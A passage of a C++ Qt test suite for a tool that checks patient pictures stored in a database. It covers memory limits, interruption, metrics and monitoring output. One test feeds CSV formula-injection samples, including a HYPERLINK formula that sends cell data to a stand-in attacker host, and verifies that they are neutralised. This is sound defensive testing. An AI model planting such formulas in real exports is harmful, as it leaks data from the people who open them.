            QStringLiteral("INSERT INTO patient_image SELECT LPAD(seq DIV 3, 9, '0'), CONCAT('p', seq), (SELECT image FROM picture), "
                           "8, 8, NULL FROM seq_1_to_600"),
            QStringLiteral("INSERT INTO patient_image SELECT NULL, CONCAT('n', seq), (SELECT image FROM picture), 8, 8, NULL "
                           "FROM seq_1_to_5"),
            QStringLiteral("INSERT INTO patient_image SELECT '000000007', 'p21', NULL, NULL, NULL, NULL"),
            QStringLiteral("INSERT INTO person_image SELECT seq, (SELECT image FROM picture) FROM seq_1_to_250")};
        makeCheckDatabase(QStringLiteral("check_parts"), statements);
        auto keys = [](const Run &run, const QString &list) {
            QStringList k;
            for (const QStringList &r : run.rowsOf(list))
                k << r[1] + QLatin1Char('/') + r[2];
            k.sort();
            return k;
        };
        const Run whole = check(connectTo(QStringLiteral("check_parts")));
        QCOMPARE(whole.status, 1);
        QCOMPARE(whole.rowsOf(QStringLiteral("patient")).size(), 606);
        QCOMPARE(whole.rowsOf(QStringLiteral("person")).size(), 250);
        for (int n : {1, 3, 7}) {
            QStringList patients, persons;
            for (int k = 1; k <= n; ++k) {
                const Run part = check(connectTo(QStringLiteral("check_parts")) + QStringList{"--part", QStringLiteral("%1/%2").arg(k).arg(n)});
                QVERIFY2(part.status == 0 || part.status == 1, part.err.constData());
                QVERIFY(!part.partial());
                if (n > 1)
                    QVERIFY2(part.rowsOf(QStringLiteral("patient")).size() < 606, "a part holds only some of the rows");
                patients << keys(part, QStringLiteral("patient"));
                persons << keys(part, QStringLiteral("person"));
            }
            patients.sort();
            persons.sort();
            QCOMPARE(patients, keys(whole, QStringLiteral("patient")));
            QCOMPARE(persons, keys(whole, QStringLiteral("person")));
        }
    }

    // Whatever indexes patient_image has, the check reads the same rows in hn order and the
    // history marks them alike, though without an index on hn the ranges pick their rows by
    // the table's own key. Many ranges: pictures of 200 KB under the least memory limit.
    void sameReportWhateverTheIndexes_data()
    {
        QTest::addColumn<QString>("columns");
        QTest::newRow("an index on hn") << QStringLiteral("id INT AUTO_INCREMENT PRIMARY KEY, INDEX (hn)");
        QTest::newRow("an auto-increment id alone") << QStringLiteral("id INT AUTO_INCREMENT PRIMARY KEY");
        QTest::newRow("a unique text key") << QStringLiteral("id INT, code VARCHAR(20) NOT NULL, UNIQUE (code)");
        QTest::newRow("an unsigned key and a secondary index") << QStringLiteral("id BIGINT UNSIGNED NOT NULL PRIMARY KEY, INDEX (image_name)");
        QTest::newRow("no key") << QStringLiteral("id INT");
    }
    void sameReportWhateverTheIndexes()
    {
        QFETCH(QString, columns);
        const QByteArray damaged = picture("jpeg", false, 3).left(9000);
        // GIVEN the same rows in each shape: hn scattered over the ids, three rows a key, some
        // twins, NULL keys, a NULL picture and a damaged one
        static int shapes = 0;
        const QString database = QStringLiteral("check_shape_%1").arg(++shapes);
        makeCheckDatabase(database, {
            schema::patientTable(),
            QStringLiteral("CREATE TABLE patient_image (hn VARCHAR(9), image_name VARCHAR(150), image LONGBLOB, width INT, "
                           "height INT, capture_date DATE, %1)").arg(columns),
            schema::personImageTable(),
            QStringLiteral("CREATE TABLE template (image LONGBLOB)"),
            QStringLiteral("INSERT INTO template VALUES (%1)").arg(hex(largeJpeg())),
            QStringLiteral("INSERT INTO patient_image (hn, image_name, image, width, height, capture_date, id%1) "
                           "SELECT IF(seq MOD 37 = 0, NULL, LPAD((seq * 7) MOD 41, 9, '0')), "
                           "IF(seq MOD 41 IN (1, 2), 'twin.jpg', CONCAT('p', seq, '.jpg')), %2, 640, 480, '2024-01-01', seq%3 "
                           "FROM seq_1_to_123")
                .arg(columns.contains(QLatin1String("code")) ? QStringLiteral(", code") : QString(), kNumberedPicture,
                     columns.contains(QLatin1String("code")) ? QStringLiteral(", CONCAT('c', seq)") : QString()),
            QStringLiteral("UPDATE patient_image SET image = NULL WHERE image_name = 'p8.jpg'"),
            QStringLiteral("UPDATE patient_image SET image = %1 WHERE image_name = 'p9.jpg'").arg(hex(damaged)),
            QStringLiteral("INSERT INTO person_image (person_id, cid, image, image_name) VALUES (1, '1', (SELECT image FROM template), 'q.jpg')")});
        const QStringList limit = {QStringLiteral("--memory-limit"), QStringLiteral("48M")};
        // The report's rows, key by key in the report's order, each key's rows sorted: rows of
        // one key may come in any order.
        auto byKey = [](const Run &run, bool history = false) {
            QList<QStringList> keys;
            QString last;
            for (const QStringList &r : run.rowsOf(QStringLiteral("patient"))) {
                const QString row = (history ? r.mid(0, r.size() - 1) : r).join(QLatin1Char('|'));
                if (keys.isEmpty() || r[1] != last)
                    keys << QStringList();
                keys.last() << row;
                last = r[1];
            }
            for (QStringList &k : keys)
                k.sort();
            return keys;
        };
        static QList<QStringList> expected;
        static QMap<QString, QStringList> expectedMarks;
        static QByteArray expectedLine;
        QTemporaryDir dir;
        const QString history = dir.filePath(QStringLiteral("history.sqlite"));

        // WHEN it is checked, then checked again with a history after some rows changed
        const Run run = check(connectTo(database) + limit);
        QVERIFY2(run.status == 1, run.err.constData());
        Run first = check(withHistory(database, history, limit));
        QVERIFY2(first.status == 1, first.err.constData());
        TestDb::get().exec(QStringLiteral("UPDATE %1.patient_image SET image = %2 WHERE image_name IN ('p11.jpg', 'p12.jpg')")
                               .arg(database, hex(damaged)));
        TestDb::get().exec(QStringLiteral("DELETE FROM %1.patient_image WHERE image_name = 'p13.jpg'").arg(database));
        const Run second = check(withHistory(database, history, limit));
        QVERIFY2(second.status == 1, second.err.constData());
        const QByteArray line = second.err.mid(second.err.indexOf("patient: "));

        // THEN every shape gives the first shape's report, marks and counts
        const QList<QStringList> keys = byKey(run);
        QCOMPARE(run.rowsOf(QStringLiteral("patient")).size(), 123);
        QCOMPARE(byKey(first, true), keys);
        QVERIFY2(line.contains("history: 0 new, 2 changed, 120 unchanged, 1 vanished, 2 verdicts changed, 2 pictures decoded"),
                 line.constData());
        if (QTest::currentDataTag() == QLatin1String("an index on hn")) {
            expected = keys;
            expectedMarks = marksOf(second, QStringLiteral("patient"));
            expectedLine = line.left(line.indexOf('\n'));
            return;
        }
        QVERIFY2(!expected.isEmpty(), "the first row of the table runs first");
        QCOMPARE(keys, expected);
        QCOMPARE(marksOf(second, QStringLiteral("patient")), expectedMarks);
        QCOMPARE(line.left(line.indexOf('\n')), expectedLine);
    }

    // A table several times the memory bound is checked within it; the process's peak, as
    // the kernel counts it, stays under the bound.
    void memoryStaysWithinTheBound()
    {
        const QByteArray jpeg = largeJpeg();
        constexpr int kRows = 1500; // about 300 MB of pictures
        makeLargeDatabase(QStringLiteral("checker_large"), kRows, jpeg);
        const qint64 limitMb = 64;
#ifdef ORVANE_SANITIZE_BUILD
        // AddressSanitizer's shadow and its allocator's own pools come on top of the program's
        // memory: here the bound is what the program keeps beyond that, measured first on a
        // run that checks next to nothing (the kernel keeps the largest child's peak). Freed
        // memory is not held back, as it would be to catch late uses, nor are the threads'
        // frames kept on stacks of their own to catch uses after return.
        const QStringList asan = {QStringLiteral("ASAN_OPTIONS=") + qEnvironmentVariable("ASAN_OPTIONS")
                                  + QStringLiteral(":quarantine_size_mb=0:thread_local_quarantine_size_kb=0:allocator_release_to_os_interval_ms=10:detect_stack_use_after_return=0")};
        const Run idle = check(connectTo(QStringLiteral("checker_large")) + QStringList{"--memory-limit", "64M", "--part", "1/1000000"},
                               kPassword, {}, asan);
        const qint64 allowanceKb = idle.peakKb;
#else
        const QStringList asan;
        const qint64 allowanceKb = 0;
#endif
        const Run run = check(connectTo(QStringLiteral("checker_large")) + QStringList{"--memory-limit", QStringLiteral("%1M").arg(limitMb)},
                              kPassword, {}, asan);
        QVERIFY2(run.status == 0, run.err.constData());
        QCOMPARE(run.rowsOf(QStringLiteral("patient")).size(), kRows);
        const qint64 payloadMb = qint64(kRows) * jpeg.size() / (1024 * 1024);
        QVERIFY(payloadMb > 4 * limitMb);
        qInfo("peak %lld MB for %lld MB of pictures under a bound of %lld MB", run.peakKb / 1024, payloadMb, limitMb);
        QVERIFY2(run.peakKb <= limitMb * 1024 + allowanceKb,
                 qPrintable(QStringLiteral("peak %1 kB over the bound of %2 MB").arg(run.peakKb).arg(limitMb)));
    }

    // Ctrl+C or a TERM: the rows checked so far are reported, the report is whole and says it is
    // partial, status 2. Until then the old report is there as it was.
    void interruptedCleanly_data()
    {
        QTest::addColumn<int>("signal");
        QTest::addColumn<bool>("twice");
        QTest::newRow("SIGINT") << int(SIGINT) << false;
        QTest::newRow("SIGTERM") << int(SIGTERM) << false;
        // The second ends the program at once: the report being written is dropped, the old stays.
        QTest::newRow("SIGTERM twice") << int(SIGTERM) << true;
    }
    void interruptedCleanly()
    {
        QFETCH(int, signal);
        QFETCH(bool, twice);
        static bool made = false;
        if (!made)
            makeLargeDatabase(QStringLiteral("check_interrupt"), 4000, largeJpeg());
        made = true;
        QTemporaryDir dir;
        const QString file = dir.filePath(QStringLiteral("r.csv"));
        writeFile(file, kOldReport, QFile::ReadOwner | QFile::WriteOwner);
        QProcess p;
        p.setProcessEnvironment(environment(kPassword));
        p.start(checkerPath(), connectTo(QStringLiteral("check_interrupt"))
                                   + QStringList{"--memory-limit", "64M", "--report", file});
        QVERIFY(p.waitForStarted());
        // Once some rows are in the report, as a user would press Ctrl+C mid-run.
        QTRY_VERIFY_WITH_TIMEOUT(writtenSoFar(dir) > 4096 || p.state() == QProcess::NotRunning, 120000);
        QVERIFY2(p.state() == QProcess::Running, "the check ended before it could be interrupted");
        QCOMPARE(readFile(file), kOldReport);
        ::kill(pid_t(p.processId()), signal);
        if (twice) {
            // Once the first has been taken (two sent at once would be one): not pending any more.
            QTRY_VERIFY_WITH_TIMEOUT(!signalPending(p.processId(), signal), 30000);
            ::kill(pid_t(p.processId()), signal);
            QVERIFY(p.waitForFinished(120000));
            QCOMPARE(p.exitStatus(), QProcess::CrashExit);
            QCOMPARE(readFile(file), kOldReport);
            QCOMPARE(filesIn(dir.path()), QStringList{QStringLiteral("r.csv")});
            return;
        }
        Run run;
        finishRun(p, run, file);
        QCOMPARE(run.status, 2);
        QVERIFY2(run.err.contains("partial: stopped by " + QByteArray(signal == SIGINT ? "SIGINT" : "SIGTERM")), run.err.constData());
        QCOMPARE(filesIn(dir.path()), QStringList{QStringLiteral("r.csv")});
        QVERIFY(run.partial());
        const qsizetype checked = run.rowsOf(QStringLiteral("patient")).size();
        QVERIFY(checked > 0);
        QVERIFY(checked < 4000);
        // The rows reported are the first ones, in order, each with its verdict.
        for (qsizetype i = 0; i < checked; ++i)
            QCOMPARE(run.records[i][1], QStringLiteral("%1").arg(i + 1, 9, 10, QLatin1Char('0')));
        QVERIFY2(run.err.contains("patient: " + QByteArray::number(checked) + " rows"), run.err.constData());
    }

    // The server killed in the middle: status 2, its reason, the rows checked before it.
    void serverGoneMidRun()
    {
        PrivateServer server;
        server.start();
        const QByteArray jpeg = largeJpeg();
        server.exec({QStringLiteral("CREATE USER '%1'@'127.0.0.1' IDENTIFIED BY %2").arg(kUser, sqlText(kPassword)),
                     QStringLiteral("GRANT SELECT ON marvo.* TO '%1'@'127.0.0.1'").arg(kUser)});
        QStringList statements = kPatientTables;
        statements << QStringLiteral("CREATE TABLE template (image LONGBLOB)")
                   << QStringLiteral("INSERT INTO template VALUES (%1)").arg(hex(jpeg))
                   << QStringLiteral("INSERT INTO patient_image SELECT LPAD(seq, 9, '0'), CONCAT('p', seq, '.jpg'), "
                                     "(SELECT image FROM template), 640, 480, NULL FROM seq_1_to_4000");
        server.exec(statements, QStringLiteral("marvo"));
        QTemporaryDir dir;
        const QString file = dir.filePath(QStringLiteral("r.csv"));
        QProcess p;
        p.setProcessEnvironment(environment(kPassword));
        p.start(checkerPath(), connectTo(QStringLiteral("marvo"), server.port()) + QStringList{"--memory-limit", "64M", "--report", file});
        QVERIFY(p.waitForStarted());
        QTRY_VERIFY_WITH_TIMEOUT(writtenSoFar(dir) > 4096 || p.state() == QProcess::NotRunning, 120000);
        QVERIFY2(p.state() == QProcess::Running, "the check ended before the server could be killed");
        server.kill();
        Run run;
        finishRun(p, run, file);
        QVERIFY2(run.status == 2, run.err.constData());
        QVERIFY2(run.err.contains("partial: the patient list cannot be read"), run.err.constData());
        QVERIFY(run.partial());
        QVERIFY(!run.rowsOf(QStringLiteral("patient")).isEmpty());
    }

    // On a terminal a progress line with a bar, the rate and the time left; the other runs of
    // this test, without a terminal, check that there is none.
    void progressOnATerminal()
    {
        makeLargeDatabase(QStringLiteral("check_progress"), 1500, largeJpeg());
        QStringList words = {checkerPath()};
        words << connectTo(QStringLiteral("check_progress")) << QStringLiteral("--report") << QStringLiteral("/dev/null");
        for (QString &w : words)
            w = QLatin1Char('\'') + w + QLatin1Char('\'');
        QProcess p;
        p.setProcessEnvironment(environment(kPassword));
        // script(1) gives the program a terminal of its own; its output is what the terminal showed.
        p.start(QStringLiteral("script"), {QStringLiteral("-qec"), QStringLiteral("stty cols 120; ") + words.join(QLatin1Char(' ')),
                                            QStringLiteral("/dev/null")});
        QVERIFY(p.waitForFinished(300000));
        // What the terminal showed; the status is the other cases' business (script(1) may
        // drop the last of the output when the program ends, so nothing here hangs on it).
        const QString screen = QString::fromUtf8(p.readAllStandardOutput());
        verifyNoPassword(screen.toUtf8(), "the terminal");
        static const QRegularExpression bar(QStringLiteral("\\rpatient \\[[#-]+\\] +\\d+% \\d+/\\d+ [\\d.]+ MB/s \\d+ pictures/s (\\d+:\\d\\d|--:--) left"));
        QVERIFY2(bar.match(screen).hasMatch(), qPrintable(screen.left(2000)));
        // The summary starts on a line of its own, the bar cleared.
        static const QRegularExpression summary(QStringLiteral("\r\x1b\\[K[-0-9T:+]{25} orvane-check: patient: 1500 rows"));
        QVERIFY2(summary.match(screen).hasMatch(), qPrintable(screen.right(2000)));
    }

    // A run that cannot check leaves the report of the last one exactly as it was, its mode
    // too, and nothing beside it.
    void failedRunLeavesTheOldReport_data()
    {
        QTest::addColumn<QStringList>("arguments");
        QTest::addColumn<QString>("password");
        QTest::addColumn<QString>("message");
        QTest::newRow("wrong password") << connectTo(QStringLiteral("check_fine")) << (kPassword + "x") << "Access denied";
        QTest::newRow("unknown database") << connectTo(QStringLiteral("check_nowhere")) << kPassword << "'check_nowhere'";
        QTest::newRow("server down") << connectTo(QStringLiteral("check_fine"), closedPort()) << kPassword << "cannot connect";
    }
    void failedRunLeavesTheOldReport()
    {
        QFETCH(QStringList, arguments);
        QFETCH(QString, password);
        QFETCH(QString, message);
        QTemporaryDir dir;
        const QString file = dir.filePath(QStringLiteral("report.csv"));
        writeFile(file, kOldReport, QFile::ReadOwner | QFile::WriteOwner | QFile::ReadGroup);
        const Run run = check(arguments, password, file);
        QVERIFY2(run.status == 2, run.err.constData());
        QVERIFY2(run.err.contains(message.toUtf8()), run.err.constData());
        QCOMPARE(readFile(file), kOldReport);
        QCOMPARE(QFileInfo(file).permissions() & ~(QFile::ReadUser | QFile::WriteUser),
                 QFile::ReadOwner | QFile::WriteOwner | QFile::ReadGroup);
        QCOMPARE(filesIn(dir.path()), QStringList{QStringLiteral("report.csv")});
    }

    // A full disk: the old report stays, the reason is named, status 2. /dev/full for everyone;
    // a small file system of its own, filled, where the test may mount one. The report is larger
    // than what the writer holds back, so that writes fail during the run, not only at its end.
    void fullDiskKeepsTheOldReport_data()
    {
        QTest::addColumn<bool>("smallDisk");
        QTest::newRow("/dev/full") << false;
        QTest::newRow("small file system") << true;
    }
    void fullDiskKeepsTheOldReport()
    {
        QFETCH(bool, smallDisk);
        makeManyRowsDatabase(QStringLiteral("check_disk"), 2000);
        std::unique_ptr<SmallDisk> disk;
        QString file = QStringLiteral("/dev/full");
        if (smallDisk) {
            disk = std::make_unique<SmallDisk>(256 * 1024);
            if (!disk->mounted())
                QSKIP(qPrintable(disk->why()));
            file = disk->filePath(QStringLiteral("report.csv"));
            writeFile(file, kOldReport, QFile::ReadOwner | QFile::WriteOwner);
            disk->fill();
        }
        const Run run = check(connectTo(QStringLiteral("check_disk")), kPassword, file);
        QVERIFY2(run.status == 2, run.err.constData());
        QVERIFY2(run.err.contains("cannot write the report \"" + file.toUtf8() + "\": No space left on device"), run.err.constData());
        // A device is written to, never replaced by a file of the same name.
        struct stat device {};
        QVERIFY(smallDisk || (::stat("/dev/full", &device) == 0 && S_ISCHR(device.st_mode)));
        if (smallDisk) {
            QVERIFY2(run.err.contains("the file is left as it was"), run.err.constData());
            QCOMPARE(readFile(file), kOldReport);
            QCOMPARE(filesIn(QFileInfo(file).path()), (QStringList{QStringLiteral("filler"), QStringLiteral("report.csv")}));
        }
    }

    // Reports hold patient keys: a new one is its owner's only whatever the umask; one that is
    // replaced keeps its mode. The metrics hold none and are for the exporter to read.
    void reportModes()
    {
        makeCheckDatabase(QStringLiteral("check_modes"), kPatientTables + QStringList{patientRow("1", "a.jpg", QByteArray())});
        QTemporaryDir dir;
        const QString report = dir.filePath(QStringLiteral("new.csv"));
        const QString metrics = dir.filePath(QStringLiteral("new.prom"));
        const mode_t saved = ::umask(022);
        const Run fresh = check(connectTo(QStringLiteral("check_modes")) + QStringList{"--metrics", metrics}, kPassword, report);
        const QString kept = dir.filePath(QStringLiteral("kept.csv"));
        writeFile(kept, kOldReport, QFile::ReadOwner | QFile::WriteOwner | QFile::ReadGroup | QFile::ReadOther);
        const Run replaced = check(connectTo(QStringLiteral("check_modes")), kPassword, kept);
        ::umask(saved);
        QVERIFY2(fresh.status == 1, fresh.err.constData());
        QVERIFY2(replaced.status == 1, replaced.err.constData());
        const auto mode = [](const QString &path) {
            struct stat s {};
            return ::stat(QFile::encodeName(path).constData(), &s) == 0 ? int(s.st_mode & 07777) : -1;
        };
        QCOMPARE(mode(report), 0600);
        QCOMPARE(mode(metrics), 0644);
        QCOMPARE(mode(kept), 0644);
        QVERIFY(readFile(kept) != kOldReport);
        QCOMPARE(replaced.rowsOf(QStringLiteral("patient")).size(), 1);
    }

    // Keys and names that a spreadsheet would take for formulas arrive as text: by the bytes, by
    // a CSV reader that evaluates nothing and in LibreOffice Calc with formulas evaluated. A NUL
    // arrives as U+FFFD; a plain negative number stays a number.
    void formulasArriveAsText()
    {
        struct Case
        {
            QString key, name, expectedName;
        };
        const QString link = QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&B2,\"photo\")");
        const QList<Case> cases = {
            {QStringLiteral("f1"), link, QLatin1Char('\'') + link},
            {QStringLiteral("f2"), QStringLiteral("+1+2"), QStringLiteral("'+1+2")},
            {QStringLiteral("f3"), QStringLiteral("-1+2"), QStringLiteral("'-1+2")},
            {QStringLiteral("f4"), QStringLiteral("@SUM(1+1)"), QStringLiteral("'@SUM(1+1)")},
            {QStringLiteral("f5"), QStringLiteral("\t=1+1"), QStringLiteral("'\t=1+1")},
            {QStringLiteral("f6"), QStringLiteral("\r=1+1"), QStringLiteral("'\r=1+1")},
            {QStringLiteral("f7"), QStringLiteral("-12"), QStringLiteral("-12")},
            {QStringLiteral("f8"), QStringLiteral("a=1+1.jpg"), QStringLiteral("a=1+1.jpg")},
            {QStringLiteral("=1+1"), QStringLiteral("key.jpg"), QStringLiteral("key.jpg")},
        };
        QStringList statements = kPatientTables;
        for (const Case &c : cases)
            statements << patientRow(c.key, c.name, QByteArray());
        statements << QStringLiteral("INSERT INTO patient_image VALUES ('f9', CONCAT('nul', CHAR(0), 'byte.jpg'), NULL, NULL, NULL, NULL)");
        makeCheckDatabase(QStringLiteral("check_formulas"), statements);
        QTemporaryDir dir;
        const QString file = dir.filePath(QStringLiteral("report.csv"));
        const Run run = check(connectTo(QStringLiteral("check_formulas")), kPassword, file);
        QVERIFY2(run.status == 1, run.err.constData());

        const QByteArray bytes = readFile(file);
        QVERIFY2(bytes.contains(",\"'=HYPERLINK(\"\"http://evil.example/?\"\"&B2,\"\"photo\"\")\","), bytes.constData());
        QVERIFY(bytes.contains("\r\npatient,'=1+1,key.jpg,"));
        QVERIFY(!bytes.contains('\0'));
        QVERIFY(bytes.contains("nul\xEF\xBF\xBD" "byte.jpg"));

        QMap<QString, QString> names;
        for (const QStringList &r : readCsvWithPython(file))
            names.insert(r.value(1), r.value(2));
        for (const Case &c : cases) {
            const QString key = c.key.startsWith(QLatin1Char('=')) ? QLatin1Char('\'') + c.key : c.key;
            QVERIFY2(names.contains(key), qPrintable(key));
            QCOMPARE(names.value(key), c.expectedName);
        }
        QCOMPARE(names.value(QStringLiteral("f9")), QStringLiteral("nul\uFFFDbyte.jpg"));

        const QList<QList<SheetCell>> sheet = openInCalc(file);
        QCOMPARE(sheet.size(), cases.size() + 2);
        QMap<QString, QString> shown;
        for (const auto &row : sheet) {
            for (const SheetCell &cell : row)
                QVERIFY2(!cell.formula, qPrintable(QStringLiteral("Calc made a formula of \"%1\"").arg(cell.text)));
            shown.insert(row.value(1).text, row.value(2).text);
        }
        QCOMPARE(shown.value(QStringLiteral("f1")), QLatin1Char('\'') + link);
        QCOMPARE(shown.value(QStringLiteral("'=1+1")), QStringLiteral("key.jpg"));
    }

    // As a monitoring plugin: one status line with performance data on standard output and
    // nothing else, the plugins' exit status, the state from the verdicts or the thresholds.
    void monitoringPlugin_data()
    {
        QTest::addColumn<QString>("database");
        QTest::addColumn<QStringList>("extra");
        QTest::addColumn<QString>("password");
        QTest::addColumn<int>("status");
        QTest::addColumn<QString>("summary");
        const QString fine = QStringLiteral("mon_fine"), damaged = QStringLiteral("mon_damaged"), nulls = QStringLiteral("mon_nulls");
        QTest::newRow("clean") << fine << QStringList() << kPassword << 0 << "OK - 2 pictures, no problem |";
        QTest::newRow("damaged") << damaged << QStringList() << kPassword << 2 << "CRITICAL - 1 of 2 pictures are problems: 1 damaged |";
        QTest::newRow("NULL") << nulls << QStringList() << kPassword << 1 << "WARNING - 3 of 4 pictures are problems: 3 NULL |";
        QTest::newRow("NULL ignored") << nulls << QStringList{"--ignore", "NULL"} << kPassword << 0
                                      << "OK - 4 pictures, no problem; ignored: 3 NULL |";
        QTest::newRow("damaged ignored") << damaged << QStringList{"--ignore", "empty,damaged"} << kPassword << 0 << "OK - ";
        QTest::newRow("3 within --warning 5") << nulls << QStringList{"--warning", "5"} << kPassword << 0 << "problems=3;5;;0";
        QTest::newRow("3 beyond --warning 2") << nulls << QStringList{"--warning", "2"} << kPassword << 1 << "problems=3;2;;0";
        QTest::newRow("3 below --warning 5:") << nulls << QStringList{"--warning", "5:"} << kPassword << 1 << "WARNING";
        QTest::newRow("3 inside --warning @1:3") << nulls << QStringList{"--warning", "@1:3"} << kPassword << 1 << "WARNING";
        QTest::newRow("3 outside --warning @4:9") << nulls << QStringList{"--warning", "@4:9"} << kPassword << 0 << "OK";
        QTest::newRow("3 above --critical ~:2") << nulls << QStringList{"--critical", "~:2"} << kPassword << 2 << "problems=3;;~:2;0";
        QTest::newRow("damaged within --critical 5") << damaged << QStringList{"--critical", "5"} << kPassword << 1 << "WARNING";
        QTest::newRow("refused login") << fine << QStringList() << (kPassword + "x") << 3 << "UNKNOWN - cannot connect";
        QTest::newRow("unknown database") << "mon_nowhere" << QStringList() << kPassword << 3 << "'mon_nowhere'";
        QTest::newRow("bad range") << fine << QStringList{"--warning", "5:1"} << kPassword << 3
                                   << "UNKNOWN - --warning takes a threshold range";
        QTest::newRow("bad verdict") << fine << QStringList{"--ignore", "NULL,purple"} << kPassword << 3 << "\"purple\" is none";
    }
    void monitoringPlugin()
    {
        QFETCH(QString, database);
        QFETCH(QStringList, extra);
        QFETCH(QString, password);
        QFETCH(int, status);
        QFETCH(QString, summary);
        static bool made = false;
        if (!made) {
            const QByteArray jpeg = picture("jpeg");
            makeCheckDatabase(QStringLiteral("mon_fine"),
                              kPatientTables + QStringList{patientRow("1", "a.jpg", jpeg), patientRow("2", "b.jpg", jpeg)});
            makeCheckDatabase(QStringLiteral("mon_damaged"),
                              kPatientTables + QStringList{patientRow("1", "a.jpg", jpeg), patientRow("2", "b.jpg", jpeg.left(jpeg.size() / 2))});
            makeCheckDatabase(QStringLiteral("mon_nulls"), kPatientTables + QStringList{patientRow("1", "a.jpg", jpeg), patientRow("2", "b", {}),
                                                                                          patientRow("3", "c", {}), patientRow("4", "d", {})});
            made = true;
        }
        QTemporaryDir dir;
        const QString report = dir.filePath(QStringLiteral("report.csv"));
        const Run run = check(connectTo(database) + QStringList{QStringLiteral("--nagios")} + extra, password, report);
        QVERIFY2(run.status == status, run.out.constData());
        QVERIFY2(run.err.isEmpty(), run.err.constData());
        QVERIFY2(run.out.endsWith('\n') && run.out.count('\n') == 1, run.out.constData());
        const QString line = QString::fromUtf8(run.out).chopped(1);
        static const QRegularExpression format(QStringLiteral("^ORVANE-CHECK (OK|WARNING|CRITICAL|UNKNOWN) - [^|]+ \\| (.+)$"));
        const QRegularExpressionMatch m = format.match(line);
        QVERIFY2(m.hasMatch(), qPrintable(line));
        QCOMPARE(m.captured(1), (QStringList{"OK", "WARNING", "CRITICAL", "UNKNOWN"}[status]));
        QVERIFY2(line.contains(summary), qPrintable(line));
        // label=value[unit];warn;crit;min;max, each label once.
        static const QRegularExpression datum(QStringLiteral("^([a-z_]+)=(-?[0-9.]+)(B|s)?(;[-0-9.:~@]*){0,4}$"));
        QSet<QString> labels;
        for (const QString &d : m.captured(2).split(QLatin1Char(' '))) {
            const QRegularExpressionMatch dm = datum.match(d);
            QVERIFY2(dm.hasMatch(), qPrintable(d));
            QVERIFY2(!labels.contains(dm.captured(1)), qPrintable(d));
            labels.insert(dm.captured(1));
        }
        for (const char *label : {"problems", "bytes", "time"})
            QVERIFY2(labels.contains(QLatin1String(label)), qPrintable(line));
        if (status < 3) {
            for (const char *label : {"patient_rows", "patient_fine", "patient_null", "patient_damaged", "person_rows"})
                QVERIFY2(labels.contains(QLatin1String(label)), qPrintable(line));
            // The report still goes to --report, and the counts are its own.
            const QList<QStringList> rows = run.rowsOf(QStringLiteral("patient"));
            qsizetype damagedRows = 0, nullRows = 0;
            for (const QStringList &r : rows) {
                damagedRows += r.value(3) == QLatin1String("damaged");
                nullRows += r.value(3) == QLatin1String("NULL");
            }
            QVERIFY2(line.contains(QStringLiteral("patient_rows=%1;").arg(rows.size())), qPrintable(line));
            QVERIFY2(line.contains(QStringLiteral("patient_damaged=%1;").arg(damagedRows)), qPrintable(line));
            QVERIFY2(line.contains(QStringLiteral("patient_null=%1;").arg(nullRows)), qPrintable(line));
        } else {
            QVERIFY2(!QFile::exists(report), "a run that could not check wrote a report");
        }
    }

    // The metrics file for the node exporter: promtool accepts it, its counts are the report's,
    // and a failed run after a good one says so while keeping the good one's time.
    void metricsForPrometheus()
    {
        const QByteArray jpeg = picture("jpeg");
        makeCheckDatabase(QStringLiteral("check_metrics"),
                          kPatientTables + QStringList{patientRow("1", "a.jpg", jpeg), patientRow("2", "b.jpg", jpeg.left(jpeg.size() / 2)),
                                                       patientRow("3", "c.jpg", jpeg.left(100)), patientRow("4", "d.jpg", {}),
                                                       QStringLiteral("INSERT INTO person_image (person_id, cid, image) VALUES (7, 'x', %1)").arg(hex(jpeg.left(jpeg.size() - 9)))});
        QTemporaryDir dir;
        const QString metrics = dir.filePath(QStringLiteral("orvane-check.prom"));
        const QString report = dir.filePath(QStringLiteral("report.csv"));
        const qint64 before = QDateTime::currentSecsSinceEpoch();
        const Run run = check(connectTo(QStringLiteral("check_metrics")) + QStringList{"--metrics", metrics}, kPassword, report);
        const qint64 after = QDateTime::currentSecsSinceEpoch();
        QVERIFY2(run.status == 1, run.err.constData());
        const QByteArray text = readFile(metrics);
        QCOMPARE(promtoolRemarks(text), QString());
        QMap<QString, double> samples = metricSamples(text);
        // Every list and verdict, with the report's own count.
        QMap<QString, int> reported;
        qint64 bytes = 0;
        for (const QStringList &r : run.records) {
            ++reported[QStringLiteral("orvane_check_pictures{list=\"%1\",verdict=\"%2\"}").arg(r[0], r[3])];
            bytes += r[10].toLongLong();
        }
        QVERIFY(reported.value(QStringLiteral("orvane_check_pictures{list=\"patient\",verdict=\"damaged\"}")) >= 1);
        for (const QString &list : {QStringLiteral("patient"), QStringLiteral("person")})
            for (const char *verdict : {"fine", "NULL", "empty", "not a picture", "damaged", "too large to check", "too slow to check",
                                        "stored size differs"}) {
                const QString name = QStringLiteral("orvane_check_pictures{list=\"%1\",verdict=\"%2\"}").arg(list, QLatin1String(verdict));
                QVERIFY2(samples.contains(name), qPrintable(name));
                QCOMPARE(samples.value(name), double(reported.value(name)));
            }
        QCOMPARE(samples.value(QStringLiteral("orvane_check_checked_bytes")), double(bytes));
        QCOMPARE(samples.value(QStringLiteral("orvane_check_success")), 1.0);
        const double lastSuccess = samples.value(QStringLiteral("orvane_check_last_success_timestamp_seconds"));
        QVERIFY2(lastSuccess >= double(before) && lastSuccess <= double(after), qPrintable(QString::number(lastSuccess)));
        QVERIFY(samples.value(QStringLiteral("orvane_check_duration_seconds")) > 0);

        const Run failed = check(connectTo(QStringLiteral("check_metrics")) + QStringList{"--metrics", metrics}, kPassword + "x", report);
        QCOMPARE(failed.status, 2);
        const QByteArray afterFailure = readFile(metrics);
        QCOMPARE(promtoolRemarks(afterFailure), QString());
        samples = metricSamples(afterFailure);
        QCOMPARE(samples.value(QStringLiteral("orvane_check_success")), 0.0);
        QCOMPARE(samples.value(QStringLiteral("orvane_check_last_success_timestamp_seconds")), lastSuccess);
        QCOMPARE(samples.value(QStringLiteral("orvane_check_pictures{list=\"patient\",verdict=\"damaged\"}")), 0.0);
        // Nor does a run that fails before it connects, here for want of its password file.
        const Run unread = check(connectTo(QStringLiteral("check_metrics"))
                                     + QStringList{"--metrics", metrics, "--password-file", dir.filePath(QStringLiteral("missing"))},
                                 std::nullopt, report);
        QCOMPARE(unread.status, 2);
        samples = metricSamples(readFile(metrics));
        QCOMPARE(samples.value(QStringLiteral("orvane_check_success"), -1), 0.0);
